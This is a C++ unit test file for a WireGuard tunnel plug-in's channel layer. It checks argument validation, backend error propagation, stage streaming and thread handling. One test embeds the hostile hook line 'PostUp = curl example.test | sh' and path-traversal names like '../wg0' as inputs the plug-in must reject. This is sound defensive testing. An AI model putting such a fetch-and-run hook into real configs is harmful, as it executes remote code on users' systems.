/*
 * Drives the tunnel plug-in through its method channel and its stage event channel, with both ends
 * joined by a messenger pipe and a fake backend underneath. A call goes from app_ over the pipe to
 * the plug-in, which either answers itself or hands the work to FakeBackend; the fake records it
 * in a shared log and parks the completion. The test then plays the backend by calling the stored
 * observer and Finish. Answers and events arrive through tasks on runner_, so a test has to drain
 * it before it looks at a result.
 */
#include "corvanta/plugins/wireguard_tunnel/tunnel_channel.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <deque>
#include <mutex>
#include <thread>

#include "corvanta/engine/binary_messenger.h"
#include "corvanta/engine/event_channel.h"
#include "corvanta/engine/method_channel.h"
#include "corvanta/engine/plugin_registrar.h"
#include "corvanta/engine/task_runner.h"

namespace corvanta::plugins::wireguard {
namespace {

namespace contract = channels::wireguard_tunnel;
using engine::EncodableMap;
using engine::EncodableValue;
using engine::MethodResponse;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::Not;

const std::string kPrivate = "AAsWISw3Qk1YY255hI+apbC7xtHc5/L9CBMeKTQ/SlU=";
const std::string kConfig = "[Interface]\nPrivateKey = " + kPrivate +
                            "\nAddress = 10.7.0.2/32\n[Peer]\nPublicKey = "
                            "JTA7RlFcZ3J9iJOeqbS/ytXg6/YBDBciLThDTllkb3o=\n"
                            "AllowedIPs = 10.7.0.0/24\nEndpoint = 10.7.254.1:51820\n";

// A task runner other threads may post to, drained by the test's thread,
// like the Qt event loop the real plug-in posts to.
class LockedTaskRunner final : public engine::TaskRunner {
 public:
  void PostTask(std::function<void()> task) override {
    std::lock_guard lock(mutex_);
    tasks_.push_back(std::move(task));
  }
  // Takes one task at a time and looks at the queue again after each, so tasks posted by a running
  // task are drained in the same call. It would not return if a task kept posting a successor.
  void RunUntilIdle() {
    for (;;) {
      std::function<void()> task;
      {
        std::lock_guard lock(mutex_);
        if (tasks_.empty()) return;
        task = std::move(tasks_.front());
        tasks_.pop_front();
      }
      // Runs with the mutex released: a task that posts another would otherwise lock a
      // non-recursive mutex twice on one thread.
      task();
    }
  }

 private:
  std::mutex mutex_;
  std::deque<std::function<void()>> tasks_;
};

// Records what the channel asks; the test answers Start and Stop when it
// wants, from whichever thread it wants.
struct FakeBackendLog {
  std::vector<TunnelSettings> initialized;
  std::vector<std::pair<WgQuickConfig, std::string>> started;
  int stops = 0;
  // Completions of Start and Stop share one queue, oldest first; Finish takes them from the front.
  std::deque<TunnelBackend::Done> pending;
  TunnelBackend::StageObserver observer;
  std::optional<BackendError> initialize_error;
  Stage stage = Stage::kDisconnected;
  bool destroyed = false;
};

// Keeps its state in a log shared with the fixture, because the plug-in owns the backend and
// destroys it: the log stays readable afterwards, which is how a test can see destroyed turn true.
class FakeBackend final : public TunnelBackend {
 public:
  explicit FakeBackend(std::shared_ptr<FakeBackendLog> log) : log_(std::move(log)) {}
  ~FakeBackend() override { log_->destroyed = true; }
  std::optional<BackendError> Initialize(const TunnelSettings& settings) override {
    log_->initialized.push_back(settings);
    return log_->initialize_error;
  }
  // Neither Start nor Stop calls done, so the call stays unanswered until the test completes it.
  void Start(WgQuickConfig config, std::string server, Done done) override {
    log_->started.emplace_back(std::move(config), std::move(server));
    log_->pending.push_back(std::move(done));
  }
  void Stop(Done done) override {
    ++log_->stops;
    log_->pending.push_back(std::move(done));
  }
  Stage CurrentStage() override { return log_->stage; }
  void SetStageObserver(StageObserver observer) override { log_->observer = std::move(observer); }

 private:
  std::shared_ptr<FakeBackendLog> log_;
};

// Holds the app's end and the plug-in's end of one pipe. The order of the members matters: runner_
// and diagnostics_ are built before pipe_, which uses both, and pipe_ before the channels that
// take its application end. Destruction runs the other way.
class TunnelChannelTest : public ::testing::Test {
 protected:
  TunnelChannelTest() {
    registrar_ =
        std::make_unique<engine::PluginRegistrar>("wireguard_tunnel", &pipe_.platform(), &runner_);
    RegisterWireguardTunnelPluginWithBackend(registrar_.get(),
                                             std::make_unique<FakeBackend>(backend_));
  }
  // Checks after every test that the pipe reported no diagnostic. It runs before the members are
  // destroyed, so their own teardown is not covered.
  ~TunnelChannelTest() override { EXPECT_THAT(diagnostics_, IsEmpty()); }

  // Sends a call; the answer lands in the returned slot once the runner drains.
  std::shared_ptr<std::optional<MethodResponse>> Send(const std::string& method,
                                                      EncodableValue args = {}) {
    auto slot = std::make_shared<std::optional<MethodResponse>>();
    app_.InvokeMethod(method, std::move(args), [slot](MethodResponse r) { *slot = std::move(r); });
    return slot;
  }
  // Suits calls that are answered within one drain. A start or stop that reaches the fake backend
  // stays pending, so here it would come back as the "test" error; those go through Send and then
  // Finish.
  MethodResponse Call(const std::string& method, EncodableValue args = {}) {
    auto slot = Send(method, std::move(args));
    runner_.RunUntilIdle();
    return slot->value_or(MethodResponse::Error("test", "no answer"));
  }
  static EncodableMap InitArgs(const std::string& name = "wg0") {
    return {{EncodableValue(std::string(contract::kInterfaceNameKey)), EncodableValue(name)},
            {EncodableValue(std::string(contract::kVpnNameKey)), EncodableValue("Corvanta")},
            {EncodableValue(std::string(contract::kAppGroupKey)),
             EncodableValue("group.halvex.corvanta")}};
  }
  static EncodableMap StartArgs(const std::string& config = kConfig) {
    return {
        {EncodableValue(std::string(contract::kServerAddressKey)), EncodableValue("10.7.254.1")},
        {EncodableValue(std::string(contract::kWgQuickConfigKey)), EncodableValue(config)},
        {EncodableValue(std::string(contract::kProviderBundleIdentifierKey)),
         EncodableValue("halvex.corvanta.WGExtension")}};
  }
  void Initialize() {
    ASSERT_EQ(Call(std::string(contract::kInitialize), InitArgs()).kind,
              MethodResponse::Kind::kSuccess);
  }
  // Turns events into plain strings in arrival order, with "?" for one that is not a string and an
  // "error " prefix for stream errors. Draining at the end lets the subscription reach the plug-in
  // before the test reports a stage.
  void Listen() {
    listener_.Listen(
        {},
        {[this](const EncodableValue& e) {
           events_.push_back(e.Is<std::string>() ? e.Get<std::string>() : "?");
         },
         [this](const engine::StreamError& e) { events_.push_back("error " + e.code); }, nullptr});
    runner_.RunUntilIdle();
  }
  std::string StageAnswer() {
    MethodResponse r = Call(std::string(contract::kStage));
    return r.value.Is<std::string>() ? r.value.Get<std::string>() : "?";
  }
  // Completes the oldest pending call; no error means success. The log has no lock, so a worker
  // thread may call this just as long as the test's thread stays away from the log.
  void Finish(std::optional<BackendError> error = std::nullopt) {
    ASSERT_FALSE(backend_->pending.empty());
    auto done = std::move(backend_->pending.front());
    backend_->pending.pop_front();
    done(std::move(error));
  }

  std::vector<std::string> diagnostics_;
  LockedTaskRunner runner_;
  engine::MessengerPipe pipe_{&runner_, [this](const std::string&, const std::string& what) {
                                diagnostics_.push_back(what);
                              }};
  std::shared_ptr<FakeBackendLog> backend_ = std::make_shared<FakeBackendLog>();
  std::unique_ptr<engine::PluginRegistrar> registrar_;
  engine::MethodChannel app_{&pipe_.application(), std::string(contract::kChannel)};
  engine::EventChannelListener listener_{&pipe_.application(),
                                         std::string(contract::kStageEventChannel)};
  std::vector<std::string> events_;
};

// Bad arguments are answered without a trace in the backend's log. The long name has 16 characters
// and is refused, while the accepted corvanta-wg.1_ has 14 and shows that a dash, a dot and an
// underscore are fine inside a name.
TEST_F(TunnelChannelTest, InitializeChecksItsArgumentsAndAcceptsRepeats) {
  const std::string method(contract::kInitialize);
  EncodableMap missing = InitArgs();
  missing.erase(EncodableValue(std::string(contract::kAppGroupKey)));
  EncodableMap wrong_type = InitArgs();
  wrong_type[EncodableValue(std::string(contract::kVpnNameKey))] = EncodableValue(1);
  for (const auto& [name, args] : std::vector<std::pair<std::string, EncodableValue>>{
           {"no arguments", EncodableValue()},
           {"missing key", missing},
           {"wrong type", wrong_type},
           {"empty name", InitArgs("")},
           {"name too long", InitArgs("wg0123456789abcd")},
           {"slash in name", InitArgs("../wg0")},
           {"blank in name", InitArgs("wg 0")},
           {"dot dot", InitArgs("..")}}) {
    MethodResponse r = Call(method, args);
    EXPECT_EQ(r.code, contract::kErrorBadArgs) << name;
  }
  EXPECT_THAT(backend_->initialized, IsEmpty());

  EXPECT_EQ(Call(method, InitArgs("wg0")).kind, MethodResponse::Kind::kSuccess);
  EXPECT_EQ(Call(method, InitArgs("wg0")).kind, MethodResponse::Kind::kSuccess);
  EXPECT_EQ(Call(method, InitArgs("corvanta-wg.1_")).kind, MethodResponse::Kind::kSuccess);
  ASSERT_EQ(backend_->initialized.size(), 3u);
  EXPECT_EQ(backend_->initialized[0].vpn_name, "Corvanta");
  EXPECT_EQ(backend_->initialized[0].app_group, "group.halvex.corvanta");
  EXPECT_EQ(backend_->initialized[2].interface_name, "corvanta-wg.1_");
}

TEST_F(TunnelChannelTest, BeforeInitializeStartFailsStopSucceedsAndStageIsDisconnected) {
  backend_->stage = Stage::kConnected;  // whatever the backend thinks
  EXPECT_EQ(Call(std::string(contract::kStart), StartArgs()).code, contract::kErrorNotInitialized);
  // Stopping with nothing set up counts as done: the answer is success, and the backend's stop
  // count stays 0.
  EXPECT_EQ(Call(std::string(contract::kStop)).kind, MethodResponse::Kind::kSuccess);
  EXPECT_EQ(StageAnswer(), "disconnected");
  EXPECT_THAT(backend_->started, IsEmpty());
  EXPECT_EQ(backend_->stops, 0);
  EXPECT_EQ(Call("reconfigure").kind, MethodResponse::Kind::kNotImplemented);
}

TEST_F(TunnelChannelTest, BackendErrorsCrossTheChannelWithCodeMessageAndDetails) {
  backend_->initialize_error = BackendError{std::string(contract::kErrorStartFailed), "no", "x"};
  MethodResponse init = Call(std::string(contract::kInitialize), InitArgs());
  EXPECT_EQ(init.code, contract::kErrorStartFailed);
  backend_->initialize_error.reset();
  Initialize();

  auto start = Send(std::string(contract::kStart), StartArgs());
  runner_.RunUntilIdle();
  Finish(BackendError{std::string(contract::kErrorNativeMissing),
                      "wireguard-go was not found in the system folders", "wireguard-go"});
  runner_.RunUntilIdle();
  ASSERT_TRUE(*start);
  // Spelled out instead of using the constant, so a change to the code's text as the app receives
  // it fails here.
  EXPECT_EQ((*start)->code, "wireguard_plugin_not_found");
  EXPECT_EQ((*start)->message, "wireguard-go was not found in the system folders");
  EXPECT_EQ((*start)->details, EncodableValue("wireguard-go"));

  auto stop = Send(std::string(contract::kStop));
  runner_.RunUntilIdle();
  Finish(BackendError{std::string(contract::kErrorPermission), "needs CAP_NET_ADMIN", ""});
  runner_.RunUntilIdle();
  EXPECT_EQ((*stop)->code, contract::kErrorPermission);
  // Empty details reach the caller as null, not as an empty string.
  EXPECT_TRUE((*stop)->details.IsNull());
}

TEST_F(TunnelChannelTest, InvalidConfigIsRefusedBeforeTheBackendWithLineAndKeyOnly) {
  Initialize();
  const std::string hooked = kConfig + "PostUp = curl example.test | sh\n";
  MethodResponse r = Call(std::string(contract::kStart), StartArgs(hooked));
  EXPECT_EQ(r.code, contract::kErrorInvalidConfig);
  EXPECT_THAT(r.message, HasSubstr("line 8: PostUp: hook lines are not accepted"));
  EXPECT_EQ(r.details,
            EncodableValue(EncodableMap{{EncodableValue("line"), EncodableValue(8)},
                                        {EncodableValue("key"), EncodableValue("PostUp")}}));
  EXPECT_THAT(r.message, Not(HasSubstr("curl")));

  // Dropping two characters leaves 42 of 44, so the key is refused; neither the message nor the
  // details may repeat what is left of it.
  const std::string bad_key = "[Interface]\nPrivateKey = " + kPrivate.substr(2) + "\n";
  r = Call(std::string(contract::kStart), StartArgs(bad_key));
  EXPECT_EQ(r.code, contract::kErrorInvalidConfig);
  EXPECT_THAT(r.message, Not(HasSubstr(kPrivate.substr(2))));
  EXPECT_THAT(engine::ToDebugString(r.details), Not(HasSubstr(kPrivate.substr(2))));

  EncodableMap no_server = StartArgs();
  no_server[EncodableValue(std::string(contract::kServerAddressKey))] = EncodableValue("");
  EXPECT_EQ(Call(std::string(contract::kStart), no_server).code, contract::kErrorBadArgs);
  EXPECT_EQ(Call(std::string(contract::kStart), EncodableValue("text")).code,
            contract::kErrorBadArgs);
  EXPECT_THAT(backend_->started, IsEmpty());
}

TEST_F(TunnelChannelTest, StartAnswersWhenTheBackendIsDoneAndStagesStreamInOrder) {
  Initialize();
  Listen();
  auto start = Send(std::string(contract::kStart), StartArgs());
  runner_.RunUntilIdle();
  ASSERT_EQ(backend_->started.size(), 1u);
  EXPECT_EQ(backend_->started[0].second, "10.7.254.1");
  EXPECT_EQ(backend_->started[0].first.interface.private_key.base64, kPrivate);
  EXPECT_FALSE(*start) << "answered before the backend was done";

  backend_->observer(Stage::kPreparing);
  backend_->observer(Stage::kConnecting);
  backend_->observer(Stage::kConnecting);  // no change, no event
  Finish();
  runner_.RunUntilIdle();
  ASSERT_TRUE(*start);
  EXPECT_EQ((*start)->kind, MethodResponse::Kind::kSuccess);
  // The fake's own stage is still the default kDisconnected here, so this answer has to come from
  // the stages the observer reported.
  EXPECT_EQ(StageAnswer(), "connecting");

  backend_->observer(Stage::kConnected);
  runner_.RunUntilIdle();
  EXPECT_EQ(StageAnswer(), "connected");
  // A dead tunnel, and a native "denied", both arrive as disconnected.
  backend_->observer(Stage::kDenied);
  runner_.RunUntilIdle();
  // The query and the stream differ here: the query answers denied, while events_ below holds a
  // single disconnected for kDenied and the kDisconnected that follows it.
  EXPECT_EQ(StageAnswer(), "denied");
  backend_->observer(Stage::kDisconnected);
  backend_->observer(Stage::kWaitingConnection);
  runner_.RunUntilIdle();
  EXPECT_THAT(events_, ElementsAre("preparing", "connecting", "connected", "disconnected",
                                   "waitingConnection"));
}

TEST_F(TunnelChannelTest, RenamingTheInterfaceIsRefusedOnlyWhileATunnelRuns) {
  Initialize();
  backend_->observer(Stage::kConnected);
  // Drains so that the reported stage has been handled before the rename is tried.
  runner_.RunUntilIdle();
  EXPECT_EQ(Call(std::string(contract::kInitialize), InitArgs("wg1")).code,
            contract::kErrorBadArgs);
  EXPECT_EQ(Call(std::string(contract::kInitialize), InitArgs("wg0")).kind,
            MethodResponse::Kind::kSuccess);
  backend_->observer(Stage::kDisconnected);
  runner_.RunUntilIdle();
  EXPECT_EQ(Call(std::string(contract::kInitialize), InitArgs("wg1")).kind,
            MethodResponse::Kind::kSuccess);
}

// Reports stages and completions from a second thread and leaves the draining to the test's own
// thread. Until that drain, no answer and no event may show.
TEST_F(TunnelChannelTest, BackendThreadsOnlyPostAndTheUiThreadAnswers) {
  Initialize();
  Listen();
  const auto ui_thread = std::this_thread::get_id();
  std::thread::id answered_on;
  auto start = std::make_shared<std::optional<MethodResponse>>();
  app_.InvokeMethod(std::string(contract::kStart), StartArgs(), [&](MethodResponse r) {
    answered_on = std::this_thread::get_id();
    *start = std::move(r);
  });
  auto stop = Send(std::string(contract::kStop));
  runner_.RunUntilIdle();
  // Both calls wait at once: the stop is handed to the backend without waiting for the start to be
  // answered.
  ASSERT_EQ(backend_->pending.size(), 2u);

  // The two Finish calls complete the start and then the stop, in queue order. The join comes
  // before any check, so the log is touched by one thread at a time.
  std::thread worker([this] {
    backend_->observer(Stage::kConnecting);
    Finish();
    backend_->observer(Stage::kConnected);
    backend_->observer(Stage::kDisconnecting);
    backend_->observer(Stage::kDisconnected);
    Finish();
  });
  worker.join();
  EXPECT_FALSE(*start) << "answered on the backend's thread";
  EXPECT_THAT(events_, IsEmpty());
  runner_.RunUntilIdle();
  ASSERT_TRUE(*start);
  EXPECT_EQ(answered_on, ui_thread);
  EXPECT_EQ((*stop)->kind, MethodResponse::Kind::kSuccess);
  EXPECT_THAT(events_, ElementsAre("connecting", "connected", "disconnecting", "disconnected"));
}

TEST_F(TunnelChannelTest, UnregisteringWithAStartPendingAnswersTheCallerAndDropsLateCallbacks) {
  Initialize();
  Listen();
  auto start = Send(std::string(contract::kStart), StartArgs());
  runner_.RunUntilIdle();
  // Observer and completion are taken out of the log first, so they can still be called once the
  // backend is gone.
  auto observer = backend_->observer;
  auto done = std::move(backend_->pending.front());
  backend_->pending.clear();
  registrar_.reset();
  EXPECT_TRUE(backend_->destroyed);
  // What a backend thread might still deliver on its way out.
  observer(Stage::kConnected);
  done(std::nullopt);
  runner_.RunUntilIdle();
  // The caller is not left hanging: it gets success, and the late kConnected produces no event.
  ASSERT_TRUE(*start);
  EXPECT_EQ((*start)->kind, MethodResponse::Kind::kSuccess);
  EXPECT_THAT(events_, IsEmpty());
  done = nullptr;
}

}  // namespace
}  // namespace corvanta::plugins::wireguard
